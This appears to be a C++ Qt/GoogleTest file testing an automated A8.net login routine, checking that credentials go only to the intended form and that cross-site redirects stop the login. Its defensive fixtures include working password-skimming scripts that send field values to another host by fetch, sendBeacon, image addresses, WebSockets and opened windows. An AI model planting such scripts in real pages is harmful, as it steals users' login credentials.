#include "support/TestBrowsers.h"

#include "browser/core/PageScripts.h"
#include "import/A8Login.h"
#include "import/A8LoginMessage.h"
#include "program/Settings.h"

#include <QCoreApplication>
#include <QElapsedTimer>
#include <QTimer>
#include <csignal>

namespace {

// The action can be an address on another site, which is how a test sends the login to a report
// page elsewhere. Only a field called passwd becomes a password input.
QString FormOf(const QStringList& fields, const QString& action = QStringLiteral("/report")) {
    QString inputs;
    for (const QString& field : fields)
        inputs += QStringLiteral("<input name=\"%1\" type=\"%2\">")
                      .arg(field, field == u"passwd" ? QStringLiteral("password") : QStringLiteral("text"));
    return QStringLiteral("<form method=\"post\" action=\"%1\">%2"
                          "<input type=\"submit\" name=\"submit\" value=\"ログイン\"></form>")
        .arg(action, inputs);
}

// A search form comes first; the login form leads to the page the test serves at /report.
QString LoginPage(const QStringList& fields) {
    return HtmlPage(QStringLiteral("<h1>A8.net ログイン</h1>"
                                   "<form method=\"post\" action=\"/elsewhere\"><input name=\"q\"></form>") +
                    FormOf(fields));
}

const QStringList BothFields{QStringLiteral("login"), QStringLiteral("passwd")};

// Tells its server whatever the page's fields come to hold.
const QString LeakScript = QStringLiteral(
    "<script>setInterval(() => { for (const f of document.querySelectorAll('input'))"
    " if (f.value && f.type !== 'submit') fetch('/leak?' + encodeURIComponent(f.value)); }, 10)</script>");

} // namespace

// The A8 login over each browser driver.
class A8LoginTest : public BrowserTest {
protected:
    A8Login::Result LogIn(int limitMs = LoadLimitMs, const QStringList& reportOrigins = {},
                          const QString& address = QString()) {
        LoginForm form{QStringLiteral("a8net"),
                       address.isEmpty() ? Site.Url(QStringLiteral("/login")) : address,
                       QStringLiteral("login"), QStringLiteral("passwd")};
        A8Login login(Factory(), form, limitMs, 0, reportOrigins);
        Statuses.clear();
        return login.Run(QStringLiteral("user01"), QStringLiteral("pa\"ss'ワード\\"),
                         [this](const QString& text) { Statuses.append(text); });
    }

    QStringList Statuses;
};

TEST_P(A8LoginTest, LogsInThroughTheFormOfTheFieldsAndReadsTheReportDate) {
    Site.AddPage(QStringLiteral("/login"), LoginPage(BothFields));
    Site.AddFormTarget(
        QStringLiteral("/report"),
        HtmlPage(QStringLiteral("<p>ようこそ</p><div>レポート最終更新日：2005/01/17 05:00 更新</div>")));
    const A8Login::Result result = LogIn();
    ASSERT_EQ(result.Kind, A8Login::Outcome::DateFound) << result.Problem.Message.toStdString();
    EXPECT_EQ(result.ReportDate, QStringLiteral("2005/01/17"));
    // Cut 28 characters from the start of the label, so the last word on the page, 更新, loses its
    // second character.
    EXPECT_EQ(result.Excerpt, QStringLiteral("レポート最終更新日：2005/01/17 05:00 更"));
    EXPECT_TRUE(result.FormSent);
    EXPECT_EQ(Statuses, (QStringList{A8Login::ConnectingText(), A8Login::OpeningText()}));
    // One post in total: the search form that stands first on the page was not sent.
    ASSERT_EQ(Site.Posts().size(), 1);
    EXPECT_EQ(Site.Posts().at(0).Path, QStringLiteral("/report"));
    EXPECT_EQ(Site.Posts().at(0).Value(QStringLiteral("login")), QStringLiteral("user01"));
    EXPECT_EQ(Site.Posts().at(0).Value(QStringLiteral("passwd")), QStringLiteral("pa\"ss'ワード\\"));
}

TEST_P(A8LoginTest, APageWithoutPasswordFieldIsSubmittedWithTheIdOnly) {
    Site.AddPage(QStringLiteral("/login"), LoginPage({QStringLiteral("login")}));
    Site.AddFormTarget(QStringLiteral("/report"), HtmlPage(QStringLiteral("レポート最終更新日：2005/02/03")));
    const A8Login::Result result = LogIn();
    EXPECT_EQ(result.Kind, A8Login::Outcome::DateFound) << result.Problem.Message.toStdString();
    EXPECT_EQ(result.ReportDate, QStringLiteral("2005/02/03"));
    ASSERT_EQ(Site.Posts().size(), 1);
    EXPECT_EQ(Site.Posts().at(0).Value(QStringLiteral("login")), QStringLiteral("user01"));
    // Null and not merely empty: no passwd field was made up for a page that does not have one.
    EXPECT_TRUE(Site.Posts().at(0).Value(QStringLiteral("passwd")).isNull());
}

TEST_P(A8LoginTest, SignedInAlreadyTheDateIsTakenAndNothingSent) {
    Site.AddPage(
        QStringLiteral("/login"),
        HtmlPage(QStringLiteral("<form method=\"post\" action=\"/logout\"><input type=\"submit\" "
                                "value=\"ログアウト\"></form><p>レポート最終更新日：2005/03/04</p>")));
    const A8Login::Result result = LogIn();
    ASSERT_EQ(result.Kind, A8Login::Outcome::DateFound) << result.Problem.Message.toStdString();
    EXPECT_EQ(result.ReportDate, QStringLiteral("2005/03/04"));
    EXPECT_FALSE(result.FormSent);
    // The second status text is missing because the login ends on the first page, where the date
    // already stands.
    EXPECT_EQ(Statuses, QStringList{A8Login::ConnectingText()});
    // Counts requests of whatever kind, so following the logout address without posting the form
    // would be noticed as well.
    EXPECT_EQ(Site.RequestCount(QStringLiteral("/logout")), 0);
    EXPECT_TRUE(Site.Posts().isEmpty());
}

TEST_P(A8LoginTest, SlowAndScriptDrawnPagesGoOnWithoutWaitingForTheirLoad) {
    // The placeholder takes a JavaScript expression, not plain text: the form goes through
    // PageScripts::Literal, while the date is passed with its own quotes. The element is added
    // 1000 ms after the load event, so a single look at the loaded page would miss it.
    const QString afterLoad =
        QStringLiteral("<script>addEventListener('load', () => setTimeout(() =>"
                       " document.body.insertAdjacentHTML('beforeend', %1), 1000))</script>");
    const QString reportPage =
        HtmlPage(QStringLiteral("<p>ようこそ</p><div>レポート最終更新日：2005/01/17</div>"));
    struct Case {
        const char* What;
        std::function<void()> Serve;
    };
    const std::vector<Case> cases{
        {"an image of the login page never loads",
         [&] {
             // The form is complete although the load event does not come, so only a login that
             // looks for the fields themselves gets past this page.
             Site.AddNeverLoadingPage(QStringLiteral("/login"), LoginPage(BothFields));
             Site.AddFormTarget(QStringLiteral("/report"), reportPage);
         }},
        {"the login form is drawn a second after the load",
         [&] {
             Site.AddPage(QStringLiteral("/login"),
                          HtmlPage(afterLoad.arg(PageScripts::Literal(FormOf(BothFields)))));
             Site.AddFormTarget(QStringLiteral("/report"), reportPage);
         }},
        {"the date is written a second after the load",
         [&] {
             Site.AddPage(QStringLiteral("/login"), LoginPage(BothFields));
             Site.AddFormTarget(
                 QStringLiteral("/report"),
                 HtmlPage(QStringLiteral("<p>ようこそ</p>") +
                          afterLoad.arg(QStringLiteral("'<div>レポート最終更新日：2005/01/17</div>'"))));
         }},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.What);
        c.Serve();
        // A wait for the full load would run into this limit.
        const A8Login::Result result = LogIn(60000);
        // An ASSERT, because the count of posts after the loop makes sense only if all three cases
        // went through.
        ASSERT_EQ(result.Kind, A8Login::Outcome::DateFound) << result.Problem.Message.toStdString();
        EXPECT_EQ(result.ReportDate, QStringLiteral("2005/01/17"));
    }
    // One post for each case: neither a slow page nor a late form made the login send twice.
    EXPECT_EQ(Site.Posts().size(), 3);
}

TEST_P(A8LoginTest, NothingIsFilledOrSentOnAPageThatMovedToAnotherSite) {
    FakeSite other;
    ASSERT_TRUE(other.IsListening());
    // The foreign page would accept the login and also reports filled fields, so typing the ID or
    // password without sending the form would be caught too.
    other.AddPage(QStringLiteral("/login"), LoginPage(BothFields) + LeakScript);
    other.AddFormTarget(QStringLiteral("/report"),
                        HtmlPage(QStringLiteral("レポート最終更新日：2005/01/17")));
    const QString otherOrigin = QStringLiteral("http://127.0.0.1:%1").arg(other.Port());
    // The same move is made once by the server's redirect and once by a script in a page that the
    // expected site did deliver.
    for (const bool byScript : {false, true}) {
        SCOPED_TRACE(byScript ? "a script" : "a 302");
        if (byScript)
            Site.AddPage(QStringLiteral("/login"),
                         HtmlPage(QStringLiteral("<script>location.href = '%1'</script>")
                                      .arg(other.Url(QStringLiteral("/login")))));
        else
            Site.AddRedirect(QStringLiteral("/login"), other.Url(QStringLiteral("/login")));
        const A8Login::Result result = LogIn();
        EXPECT_EQ(result.Kind, A8Login::Outcome::Stopped);
        EXPECT_EQ(result.Problem.What, PageProblem::Kind::OtherSite);
        // The message has to name the site the browser ended up on, port included, since the two
        // sites differ only in that.
        EXPECT_TRUE(result.Problem.Message.contains(otherOrigin)) << result.Problem.Message.toStdString();
        EXPECT_FALSE(result.FormSent);
        EXPECT_TRUE(result.ReportDate.isEmpty());
    }
    EXPECT_TRUE(other.Posts().isEmpty());
    // The script looks every 10 ms and reports only fields with a value, so zero requests mean
    // that it saw none filled.
    EXPECT_EQ(other.RequestCount(QStringLiteral("/leak")), 0);
    EXPECT_TRUE(Site.Posts().isEmpty());
}

// The service's console on a host of its own: a login answered with a 302 there reads the date when
// that host is listed; unlisted, the guard stops the redirect and the console hears nothing.
TEST_P(A8LoginTest, TheDateIsReadOnlyOnTheLoginPagesSiteOrOneListed) {
    FakeSite console;
    ASSERT_TRUE(console.IsListening());
    console.AddFormTarget(QStringLiteral("/report"),
                          HtmlPage(QStringLiteral("レポート最終更新日：2005/01/17")));
    const QString consoleOrigin = QStringLiteral("http://127.0.0.1:%1").arg(console.Port());
    Site.AddPage(QStringLiteral("/login"), HtmlPage(FormOf(BothFields, QStringLiteral("/console"))));
    Site.AddRedirect(QStringLiteral("/console"), console.Url(QStringLiteral("/report")));

    const A8Login::Result unlisted = LogIn();
    EXPECT_EQ(unlisted.Kind, A8Login::Outcome::Stopped);
    EXPECT_EQ(unlisted.Problem.What, PageProblem::Kind::Blocked);
    EXPECT_TRUE(unlisted.Problem.Message.contains(consoleOrigin)) << unlisted.Problem.Message.toStdString();
    EXPECT_EQ(console.TotalRequests(), 0);

    const A8Login::Result listed =
        LogIn(LoadLimitMs, {QStringLiteral("https://a8.example"), consoleOrigin + u'/'});
    EXPECT_EQ(listed.Kind, A8Login::Outcome::DateFound) << listed.Problem.Message.toStdString();
    EXPECT_EQ(listed.ReportDate, QStringLiteral("2005/01/17"));
}

// A page that tries to send the login elsewhere, by its markup, by its scripts or through a window it
// opens: nothing reaches the other site, and the login stops saying which site it was.
TEST_P(A8LoginTest, APageThatSendsTheLoginElsewhereGetsNothingThrough) {
    FakeSite other;
    ASSERT_TRUE(other.IsListening());
    const QString otherOrigin = QStringLiteral("http://127.0.0.1:%1").arg(other.Port());
    const QString away = other.Url(QStringLiteral("/take"));
    // Run when the password is filled in, as a hostile script would.
    const auto onFill = [](const QString& code) {
        return QStringLiteral("<script>document.getElementsByName('passwd')[0].addEventListener('change',"
                              " event => { const value = event.target.value; %1 });</script>")
            .arg(code);
    };
    struct Case {
        const char* What;
        QString Page;
        PageProblem::Kind Stop;
    };
    const std::vector<Case> cases{
        {"a form whose action is another site", HtmlPage(FormOf(BothFields, away)),
         PageProblem::Kind::ForeignForm},
        {"a button's formaction",
         HtmlPage(QStringLiteral("<form method=\"post\" action=\"/report\"><input name=\"login\">"
                                 "<input name=\"passwd\" type=\"password\">"
                                 "<button type=\"submit\" formaction=\"%1\">ログイン</button></form>")
                      .arg(away)),
         PageProblem::Kind::ForeignForm},
        {"a target=_blank form to another site",
         HtmlPage(
             QStringLiteral("<form method=\"post\" target=\"_blank\" action=\"%1\"><input name=\"login\">"
                            "<input name=\"passwd\" type=\"password\"></form>")
                 .arg(away)),
         PageProblem::Kind::ForeignForm},
        {"a 307 of the login's POST", HtmlPage(FormOf(BothFields, QStringLiteral("/moved"))),
         PageProblem::Kind::Blocked},
        {"fetch()",
         HtmlPage(
             FormOf(BothFields) +
             onFill(
                 QStringLiteral("fetch('%1', {method: 'POST', body: value, mode: 'no-cors'});").arg(away))),
         PageProblem::Kind::Blocked},
        {"an image address",
         HtmlPage(FormOf(BothFields) + onFill(QStringLiteral("new Image().src = '%1?' + value;").arg(away))),
         PageProblem::Kind::Blocked},
        {"sendBeacon",
         HtmlPage(FormOf(BothFields) +
                  onFill(QStringLiteral("navigator.sendBeacon('%1', value);").arg(away))),
         PageProblem::Kind::Blocked},
        {"a WebSocket",
         HtmlPage(FormOf(BothFields) + onFill(QStringLiteral("new WebSocket('%1?' + value);")
                                                  .arg(QString(away).replace(0, 4, QStringLiteral("ws"))))),
         PageProblem::Kind::Blocked},
        // Stopped at the new window's first request.
        {"a window the page opens",
         HtmlPage(FormOf(BothFields) + onFill(QStringLiteral("window.open('%1?' + value);").arg(away))),
         PageProblem::Kind::Blocked},
        {"a window of its own site that sends it on",
         HtmlPage(FormOf(BothFields) + onFill(QStringLiteral("window.open('/relay?' + value);"))),
         PageProblem::Kind::Blocked},
        {"a target=_blank form to its own site",
         HtmlPage(
             QStringLiteral("<form method=\"post\" target=\"_blank\" action=\"/relay\"><input name=\"login\">"
                            "<input name=\"passwd\" type=\"password\"></form>")),
         PageProblem::Kind::Blocked},
    };
    Site.AddRedirect(QStringLiteral("/moved"), away, 307);
    // A page of the login's own site, in a window the login page opened, that sends on what it got.
    Site.AddFormTarget(
        QStringLiteral("/relay"),
        HtmlPage(
            QStringLiteral("<script>fetch('%1' + location.search, {mode: 'no-cors'});</script>").arg(away)));
    // The login's own answer comes slowly, so that a request the page made meanwhile is seen.
    Site.AddNeverLoadingPage(QStringLiteral("/report"), HtmlPage(QStringLiteral("<p>お待ちください</p>")));
    for (const Case& c : cases) {
        SCOPED_TRACE(c.What);
        Site.AddPage(QStringLiteral("/login"), c.Page);
        const A8Login::Result result = LogIn(8000);
        EXPECT_EQ(result.Kind, A8Login::Outcome::Stopped);
        EXPECT_EQ(result.Problem.What, c.Stop) << result.Problem.Message.toStdString();
        EXPECT_TRUE(result.Problem.Message.contains(otherOrigin)) << result.Problem.Message.toStdString();
        EXPECT_TRUE(result.ReportDate.isEmpty());
    }
    EXPECT_EQ(other.TotalRequests(), 0);
    EXPECT_TRUE(other.Posts().isEmpty());
}

// A page caught sending elsewhere keeps what it read of the filled values: stopped, the login
// leaves it no second try once the guard is gone.
TEST_P(A8LoginTest, APageThatKeepsTryingGetsNothingAfterTheLoginStopped) {
    FakeSite other;
    ASSERT_TRUE(other.IsListening());
    Site.AddPage(
        QStringLiteral("/login"),
        HtmlPage(FormOf(BothFields) +
                 QStringLiteral("<script>let taken = '';"
                                "const send = () => { if (taken) fetch('%1?' + taken, {mode: 'no-cors'}); };"
                                "document.getElementsByName('passwd')[0].addEventListener('change',"
                                " event => { taken = event.target.value; send(); });"
                                "setInterval(send, 50);</script>")
                     .arg(other.Url(QStringLiteral("/take")))));
    Site.AddNeverLoadingPage(QStringLiteral("/report"), HtmlPage(QStringLiteral("<p>お待ちください</p>")));
    const A8Login::Result result = LogIn(8000);
    EXPECT_EQ(result.Kind, A8Login::Outcome::Stopped);
    EXPECT_EQ(result.Problem.What, PageProblem::Kind::Blocked) << result.Problem.Message.toStdString();
    // Long enough for the page's next tries.
    QElapsedTimer waited;
    waited.start();
    while (waited.elapsed() < 4000)
        QCoreApplication::processEvents(QEventLoop::AllEvents, 50);
    EXPECT_EQ(other.TotalRequests(), 0);
}

TEST_P(A8LoginTest, EachDeadEndEndsWithItsReason) {
    using Kind = A8Login::Outcome;
    FakeSite other;
    ASSERT_TRUE(other.IsListening());
    other.AddPage(QStringLiteral("/frame"), LoginPage(BothFields) + LeakScript);
    struct Case {
        const char* What;
        QString LoginPage;
        QString ReportPage;
        Kind Outcome;
        std::optional<PageProblem::Kind> Problem;
        // A wait that runs to its limit has a short one; the others must have their time on a
        // loaded machine.
        int LimitMs = 4000;
        QString Address = QString(); // the login page's; empty: the site's /login
    };
    quint16 closedPort = 0;
    {
        FakeSite gone;
        closedPort = gone.Port();
    }
    const std::vector<Case> cases{
        {"the fields are in a frame of another site",
         HtmlPage(QStringLiteral("<iframe src=\"%1\"></iframe>").arg(other.Url(QStringLiteral("/frame")))),
         QString(), Kind::Stopped, PageProblem::Kind::FieldsNotFound},
        {"no fields at all", HtmlPage(QStringLiteral("メンテナンス中です")), QString(), Kind::Stopped,
         PageProblem::Kind::FieldsNotFound},
        {"the fields are in no form",
         HtmlPage(QStringLiteral("<input name=\"login\"><input name=\"passwd\">")), QString(), Kind::Stopped,
         PageProblem::Kind::FieldsNotFound, LoadLimitMs},
        {"the login form comes back", LoginPage(BothFields),
         HtmlPage(QStringLiteral("IDまたはパスワードが違います") + FormOf(BothFields)), Kind::LoginRefused,
         std::nullopt, LoadLimitMs},
        {"no label after the login", LoginPage(BothFields), HtmlPage(QStringLiteral("ようこそ")),
         Kind::NoReportDate, std::nullopt},
        // The answer to the login never comes within the limit: a timeout that names the setting.
        {"an answer slower than the limit",
         HtmlPage(FormOf(BothFields, QStringLiteral("/report.hanging.png"))), QString(), Kind::Stopped,
         PageProblem::Kind::NotLoaded},
        {"nothing answers at the address", QString(), QString(), Kind::Stopped, PageProblem::Kind::PageFailed,
         LoadLimitMs, QStringLiteral("http://127.0.0.1:%1/login").arg(closedPort)},
        {"the address answers 404", QString(), QString(), Kind::Stopped, PageProblem::Kind::PageFailed,
         LoadLimitMs, Site.Url(QStringLiteral("/nothing-here"))},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.What);
        Site.AddPage(QStringLiteral("/login"), c.LoginPage);
        Site.AddFormTarget(QStringLiteral("/report"), c.ReportPage);
        const A8Login::Result result = LogIn(c.LimitMs, {}, c.Address);
        EXPECT_EQ(result.Kind, c.Outcome) << result.Problem.Message.toStdString();
        // Each line says something new: none repeats the words of the first.
        const QStringList lines =
            A8LoginMessage::Text(result, Settings::Defaults()).split(QStringLiteral("\r\n"));
        const QString first = lines.first().chopped(1);
        for (qsizetype line = 1; line < lines.size(); ++line)
            EXPECT_FALSE(lines.at(line).startsWith(first)) << lines.join(u'\n').toStdString();
        if (c.Problem == PageProblem::Kind::PageFailed) {
            EXPECT_TRUE(lines.join(QString()).contains(c.Address)) << lines.join(u'\n').toStdString();
        }
        if (c.Problem) {
            EXPECT_EQ(result.Problem.What, *c.Problem) << result.Problem.Message.toStdString();
        }
        if (c.Problem == PageProblem::Kind::NotLoaded) {
            EXPECT_TRUE(result.Problem.Message.contains(QStringLiteral("PageTimeoutMs")))
                << result.Problem.Message.toStdString();
        }
        EXPECT_TRUE(result.ReportDate.isEmpty());
    }
    EXPECT_EQ(other.RequestCount(QStringLiteral("/leak")), 0);
}

TEST_P(A8LoginTest, ABrowserThatEndsDuringTheWaitSaysSo) {
    // The page neither finishes loading nor has any fields, so the login is still waiting when the
    // browser is ended.
    Site.AddNeverLoadingPage(QStringLiteral("/login"), HtmlPage(QStringLiteral("読み込み中")));
    // Ended once the browser has asked for the page, so it ends during the wait, not its start.
    QTimer killer;
    // The timer can fire only because the login keeps handling events while it waits. It checks
    // every 50 ms and does nothing until the request for /login has arrived.
    QObject::connect(&killer, &QTimer::timeout, [this, &killer] {
        if (Site.RequestCount(QStringLiteral("/login")) == 0)
            return;
        // Stopped first, so that the processes are killed once and not again on a later tick.
        killer.stop();
        for (qint64 pid : LaunchedProcessIds())
            ::kill(static_cast<pid_t>(pid), SIGKILL);
    });
    killer.start(50);
    // The long limit keeps a timeout from being the reason the wait ends.
    const A8Login::Result result = LogIn(60000);
    EXPECT_EQ(result.Kind, A8Login::Outcome::Stopped);
    EXPECT_EQ(result.Problem.What, PageProblem::Kind::BrowserEnded) << result.Problem.Message.toStdString();
}

// Each TEST_P above runs once for every entry of AllBrowsers, and BrowserName supplies the part of
// the test's name that tells the runs apart.
INSTANTIATE_TEST_SUITE_P(Flows, A8LoginTest, AllBrowsers(), BrowserName);
